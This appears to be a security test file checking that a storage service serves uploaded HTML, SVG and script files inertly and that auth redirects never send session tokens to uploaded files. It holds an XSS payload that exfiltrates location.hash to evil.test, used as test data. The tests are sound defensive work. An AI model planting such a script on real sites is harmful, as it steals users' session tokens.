import type { SupabaseClient } from '@supabase/supabase-js';
import { beforeAll, describe, expect, inject, it } from 'vitest';
import { serviceClient, signedInClient } from '../clients.ts';

const stack = inject('stack');
const admin = serviceClient(stack);
const run = Math.random().toString(36).slice(2, 8);
const BUCKET = 'st-private';
const PASSWORD = 'served-pass-1';
const PAGE = '<script>fetch("https://evil.test/?" + location.hash)</script>';
const SANDBOX = "default-src 'none'; sandbox";

let uploader: { id: string; client: SupabaseClient };
let victimEmail: string;

beforeAll(async () => {
  const make = async (name: string) => {
    const email = `${name}-${run}@served.test`;
    const { data, error } = await admin.auth.admin.createUser({ email, password: PASSWORD, email_confirm: true });
    if (error) throw error;
    return { id: data.user.id, email };
  };
  const [attacker, victim] = await Promise.all([make('attacker'), make('victim')]);
  uploader = { id: attacker.id, client: await signedInClient(stack, attacker.email, PASSWORD) };
  victimEmail = victim.email;
});

async function signedUrlOf(file: string, body: string, contentType: string): Promise<string> {
  const files = uploader.client.storage.from(BUCKET);
  const path = `${uploader.id}/${run}/${file}`;
  const up = await files.upload(path, body, { contentType, upsert: true });
  if (up.error) throw up.error;
  const { data, error } = await files.createSignedUrl(path, 600);
  if (error) throw error;
  return data.signedUrl;
}

describe('serving uploaded files from the platform’s own address', () => {
  it.each([
    ['page.html', 'text/html', 'application/octet-stream', SANDBOX, true],
    ['image.svg', 'image/svg+xml', 'application/octet-stream', SANDBOX, true],
    ['script.js', 'text/javascript', 'application/octet-stream', SANDBOX, true],
    ['photo.png', 'image/png', 'image/png', SANDBOX, false],
    ['note.txt', 'text/plain;charset=UTF-8', 'text/plain;charset=UTF-8', SANDBOX, false],
    ['scan.pdf', 'application/pdf', 'application/pdf', null, false],
  ])('%s uploaded as %s is served as %s, never sniffed', async (file, uploadedAs, servedAs, csp, attachment) => {
    const res = await fetch(await signedUrlOf(file, PAGE, uploadedAs));
    expect(res.status).toBe(200);
    expect(res.headers.get('content-type')).toBe(servedAs);
    expect(res.headers.get('x-content-type-options')).toBe('nosniff');
    expect(res.headers.get('content-security-policy')).toBe(csp);
    expect(res.headers.get('content-disposition')?.startsWith('attachment') ?? false).toBe(attachment);
    expect(await res.text()).toBe(PAGE);
  });

  it('still downloads an inline type under the asked name', async () => {
    const url = await signedUrlOf('photo.png', 'png', 'image/png');
    const res = await fetch(`${url}&download=${encodeURIComponent('my photo.png')}`);
    expect(res.headers.get('content-disposition')).toBe("attachment; filename*=UTF-8''my%20photo.png");
  });
});

describe('a session is never sent to an uploaded file', () => {
  let page: string;
  beforeAll(async () => {
    page = await signedUrlOf('landing.html', PAGE, 'text/html');
  });

  const siteOf = (location: string) => {
    const url = new URL(location);
    return `${url.origin}${url.pathname}`;
  };

  it('a recovery link falls back to the site URL instead of a signed storage URL', async () => {
    const { data, error } = await admin.auth.admin.generateLink({
      type: 'recovery',
      email: victimEmail,
      options: { redirectTo: page },
    });
    expect(error).toBeNull();
    expect(data.properties!.redirect_to).toBe(stack.apiUrl);

    // The link's redirect_to is checked again when it is opened, so editing it does not help.
    const link = new URL(data.properties!.action_link);
    link.searchParams.set('redirect_to', page);
    const res = await fetch(link, { redirect: 'manual' });
    expect(res.status).toBe(303);
    const location = res.headers.get('location')!;
    expect(siteOf(location)).toBe(`${stack.apiUrl}/`);
    expect(new URLSearchParams(new URL(location).hash.slice(1)).get('access_token')).toBeTruthy();
  });

  it('the Google stand-in without a flow falls back to the site URL too', async () => {
    const res = await fetch(`${stack.apiUrl}/auth/v1/callback`, {
      method: 'POST',
      body: new URLSearchParams({ redirect_to: page, email: victimEmail, password: PASSWORD }),
      redirect: 'manual',
    });
    expect(res.status).toBe(303);
    expect(siteOf(res.headers.get('location')!)).toBe(`${stack.apiUrl}/`);
  });
});
